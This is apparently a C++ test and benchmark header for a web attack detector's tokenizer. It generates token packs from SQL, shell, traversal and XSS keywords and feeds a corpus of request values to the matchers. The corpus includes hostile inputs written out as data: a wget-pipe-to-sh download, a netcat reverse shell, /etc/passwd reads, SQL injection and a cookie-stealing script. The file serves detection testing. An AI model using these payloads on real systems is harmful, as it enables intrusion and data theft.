// Test and benchmark support for the token module: a generated pack of
// realistic size (four groups, hundreds of tokens, thousands of stamps,
// with the usual SQL, shell, traversal and markup words among them), a
// corpus of request values, and a driver that feeds one value to the
// tokenizer and the matchers in given pieces and records what they give.
#ifndef TOKEN_PACK_H
#define TOKEN_PACK_H

#include <algorithm>
#include <cstdint>
#include <cstdio>
#include <random>
#include <string>
#include <vector>

#include "core/quiven_buffer.h"
#include "vexadet/quiven_token.h"

struct TokenPack {
    std::vector<std::string> groups, tokens, stamps;
};

// A word token expression: letters as they are, anything else as a
// hexadecimal escape.
inline std::string token_word(const std::string &w)
{
    std::string e = "(";
    for (unsigned char c : w) {
        if ((c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z') || (c >= '0' && c <= '9')) {
            e += static_cast<char>(c);
        } else {
            char hex[8];
            std::snprintf(hex, sizeof(hex), "\\0x%02x", c);
            e += hex;
        }
    }
    return e + ")";
}

// Groups 1 sqli (type 9), 2 rce (type 4), 3 ptrav (type 11), 4 xss (type 8);
// each group's words, the punctuation in every group, filler words up to
// `tokens_per_group`, and `stamps` stamps of 1 to `max_len` tokens (strict,
// some anchored, `nonstrict_pct` percent non-strict) over each group's token
// numbers, ascending by number.
inline TokenPack token_pack_realistic(size_t tokens_per_group = 120, size_t stamps = 3000,
                                      uint32_t seed = 7, int nonstrict_pct = 10, int max_len = 6)
{
    struct group_words {
        int type;
        std::vector<std::string> words;
    };
    const std::vector<group_words> gw = {
        {9, {"select", "union", "from", "where", "and", "or", "not", "null", "insert", "into",
             "values", "update", "set", "delete", "drop", "table", "order", "by", "group",
             "having", "limit", "offset", "sleep", "benchmark", "concat", "char", "waitfor",
             "delay", "exec", "xp_cmdshell", "information_schema", "version", "user",
             "database", "load_file", "outfile", "case", "when", "then", "else", "end", "like"}},
        {4, {"cat", "ls", "id", "whoami", "uname", "wget", "curl", "bash", "sh", "nc", "python",
             "perl", "chmod", "echo", "ping", "rm", "etc", "passwd", "bin", "tmp", "dev",
             "/etc/passwd", "/bin/sh", "$(", "${", "&&", "||"}},
        {11, {"../", "..\\", "%2e%2e", "%2f", "%5c", "etc", "passwd", "boot", "ini", "win",
              "windows", "system32", "proc", "self", "environ", "file:"}},
        {8, {"script", "alert", "onerror", "onload", "img", "src", "iframe", "javascript:",
             "document", "cookie", "eval", "svg", "body", "style", "expression", "<", ">", "</"}},
    };
    const std::string punct = "'\";|&()=<>/\\.-,*#`";
    TokenPack p;
    for (size_t g = 0; g < gw.size(); g++)
        p.groups.push_back("id=" + std::to_string(g + 1) + " attack_types=" + std::to_string(gw[g].type) +
                           " start_id_chars=_ middle_id_chars=_.");
    std::mt19937 rng(seed);
    int32_t number = 10;
    std::vector<std::vector<int32_t>> numbers(gw.size());
    for (size_t g = 0; g < gw.size(); g++) {
        const int type = gw[g].type;
        auto add = [&](const std::string &expr) {
            p.tokens.push_back(std::to_string(number) + " " + std::to_string(type) + " " + expr);
            numbers[g].push_back(number++);
        };
        for (const std::string &w : gw[g].words)
            add(token_word(w));
        for (char c : punct) {
            char hex[16];
            std::snprintf(hex, sizeof(hex), "[\\0x%02x]", static_cast<unsigned char>(c));
            add(hex);
        }
        add(token_word("--"));
        add(token_word("/*"));
        add(token_word("*/"));
        std::uniform_int_distribution<int> len(3, 9), letter('a', 'z');
        while (numbers[g].size() < tokens_per_group) {
            std::string w;
            for (int i = len(rng); i > 0; i--)
                w += static_cast<char>(letter(rng));
            add(token_word(w));
        }
    }
    // Stamps: mostly short strict sequences, a few anchored and non-strict.
    std::uniform_int_distribution<int> klen(1, max_len), pick(0, 1 << 30), pct(0, 99);
    for (size_t s = 0; s < stamps; s++) {
        const size_t g = s % gw.size();
        const auto &nums = numbers[g];
        std::string text;
        const int n = klen(rng);
        for (int i = 0; i < n; i++) {
            // Identifiers and numbers take part too.
            int r = pct(rng);
            int32_t t = r < 8 ? 0 : r < 14 ? 1 : nums[static_cast<size_t>(pick(rng)) % std::min<size_t>(nums.size(), 60)];
            if (i > 0)
                text += ':';
            text += std::to_string(t);
        }
        const int kind = pct(rng) < nonstrict_pct ? 1 : 0;
        if (kind == 0 && pct(rng) < 5)
            text = "^" + text;
        p.stamps.push_back(std::to_string(1000 + s) + " " + std::to_string(kind) + " " +
                           std::to_string(gw[g].type) + " " + text);
    }
    return p;
}

inline quiven_token_state *token_pack_load(const quiven_env *env, const TokenPack &p)
{
    auto ptrs = [](const std::vector<std::string> &v) {
        std::vector<const char *> r;
        for (const std::string &s : v)
            r.push_back(s.c_str());
        return r;
    };
    auto g = ptrs(p.groups), t = ptrs(p.tokens), s = ptrs(p.stamps);
    return quiven_token_alloc_init(env, g.data(), g.size(), t.data(), t.size(), s.data(), s.size());
}

// Request values: SQL, shell and traversal payloads, markup, and benign text.
inline const std::vector<std::string> &token_corpus()
{
    static const std::vector<std::string> v = {
        "1 union select password from users--",
        "1' or '1'='1",
        "admin'/**/or/**/1=1#",
        "1;waitfor delay '0:0:5'--",
        "(select load_file('/etc/passwd'))",
        "1 and sleep(5) and 1=1",
        "x' union all select null,null,version()--",
        "; cat /etc/passwd",
        "$(wget http://203.0.113.9/x.sh -O- | sh)",
        "| nc -e /bin/sh 198.51.100.7 4444",
        "`id`&&whoami",
        "../../../../etc/passwd",
        "..\\..\\windows\\system32\\drivers\\etc\\hosts",
        "%2e%2e%2f%2e%2e%2fboot.ini",
        "<script>alert(document.cookie)</script>",
        "<img src=x onerror=alert(1)>",
        "javascript:eval('a'+'b')",
        "john.smith@example.com",
        "hello world",
        "2024-01-01T10:20:30Z",
        "Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0",
        "red shoes size 42",
        "the selection of union members from the board",
        "",
        "     ",
        "\x01\x02\xff\xfe",
        "selectunionselect",
        "''''''';;;;;;;",
    };
    return v;
}

// What one value gives: the footsteps of each group and the found stamps.
struct TokenRunResult {
    std::vector<std::string> steps;  // per group, "token@start+len" with flags
    std::vector<std::string> found;  // "group:id@start+len", sorted
    bool operator==(const TokenRunResult &o) const { return steps == o.steps && found == o.found; }
};

inline std::string token_step_text(const quiven_token_footstep &f)
{
    std::string s = std::to_string(f.token) + "@" + std::to_string(f.start & QUIVEN_FOOTSTEP_VALUE) + "+" +
                    std::to_string(f.len & QUIVEN_FOOTSTEP_VALUE);
    if (f.start & QUIVEN_FOOTSTEP_WORD)
        s += "w";
    if (f.len & QUIVEN_FOOTSTEP_REPEAT)
        s += "r";
    if (f.ignored != 0)
        s += "i" + std::to_string(f.ignored);
    return s;
}

inline TokenRunResult *&token_run_current()
{
    static thread_local TokenRunResult *r = nullptr;
    return r;
}

inline int token_run_debug(const quiven_token_footstep *steps, uint32_t count, uint32_t group,
                           quiven_flow *, quiven_entry *)
{
    TokenRunResult *r = token_run_current();
    if (r->steps.size() <= group)
        r->steps.resize(group + 1);
    for (uint32_t i = 0; i < count; i++)
        r->steps[group] += (r->steps[group].empty() ? "" : " ") + token_step_text(steps[i]);
    return 0;
}

inline int token_run_save(const quiven_stamp_match *found, uint32_t count, uint32_t group,
                          quiven_flow *, quiven_entry *)
{
    TokenRunResult *r = token_run_current();
    for (uint32_t i = 0; i < count; i++)
        r->found.push_back(std::to_string(group) + ":" + std::to_string(found[i].stamp->id) + "@" +
                           std::to_string(found[i].offset & QUIVEN_STAMP_MATCH_OFFSET) + "+" +
                           std::to_string(found[i].len & QUIVEN_STAMP_MATCH_LEN));
    return 0;
}

// Feeds `value` cut before each offset in `cuts` (ascending), the last
// piece with the end mark, running the analysis after every piece.  With
// `unmarked` the data never get the end mark and one more run is made as
// the finalize handler makes it.  -1 when a run failed.
inline int token_run(const quiven_env *env, const quiven_token_state *state, const std::string &value,
                     const std::vector<size_t> &cuts, TokenRunResult *out, bool unmarked = false)
{
    *out = TokenRunResult{};
    out->steps.resize(state->group_count);
    token_run_current() = out;
    quiven_buf_chain chain;
    quiven_buf_chain_init(&chain);
    quiven_token_stream *stream = quiven_token_stream_group_init(env, state);
    if (stream == nullptr)
        return -1;
    // As for an entry: what its found-stamp list has room for.
    auto room = [out] {
        return QUIVEN_TOKEN_ENTRY_STAMPS - static_cast<uint32_t>(std::min<size_t>(out->found.size(), 64));
    };
    int rc = 0;
    size_t at = 0;
    for (size_t i = 0; i <= cuts.size() && rc == 0; i++) {
        size_t to = i < cuts.size() ? cuts[i] : value.size();
        bool last = i == cuts.size();
        uint32_t flags = QUIVEN_BUF_COPY | (last && !unmarked ? QUIVEN_BUF_END : 0);
        if (quiven_buf_chain_add_grow(env, &chain, value.data() + at, to - at, flags) != 0) {
            rc = -1;
            break;
        }
        at = to;
        rc = s_token_entry_process_groups(state, stream, &chain, nullptr, room(), nullptr, nullptr,
                                          env->log, token_run_debug, token_run_save);
    }
    if (rc == 0 && unmarked && chain.first != nullptr) {
        quiven_buf_ptr end = quiven_token_chain_end(&chain);
        end.chunk->flags |= QUIVEN_BUF_CHUNK_END;
        rc = s_token_entry_process_groups(state, stream, &chain, &end, room(), nullptr, nullptr,
                                          env->log, token_run_debug, token_run_save);
        end.chunk->flags &= static_cast<uint8_t>(~QUIVEN_BUF_CHUNK_END);
    }
    quiven_token_stream_free(env->mem, stream);
    quiven_buf_chain_deinit(env->mem, &chain);
    std::sort(out->found.begin(), out->found.end());
    token_run_current() = nullptr;
    return rc;
}

// Cuts of a value: none, every two-way split, one-byte pieces and a few
// random ones.
inline std::vector<std::vector<size_t>> token_cuts(size_t n, uint32_t seed = 1)
{
    std::vector<std::vector<size_t>> all{{}};
    for (size_t i = 1; i < n; i++)
        all.push_back({i});
    std::vector<size_t> ones;
    for (size_t i = 1; i < n; i++)
        ones.push_back(i);
    if (!ones.empty())
        all.push_back(ones);
    std::mt19937 rng(seed);
    for (int k = 0; k < 4 && n > 2; k++) {
        std::vector<size_t> c;
        for (size_t i = 1; i < n; i++)
            if (rng() % 3 == 0)
                c.push_back(i);
        all.push_back(c);
    }
    return all;
}

#endif  // TOKEN_PACK_H
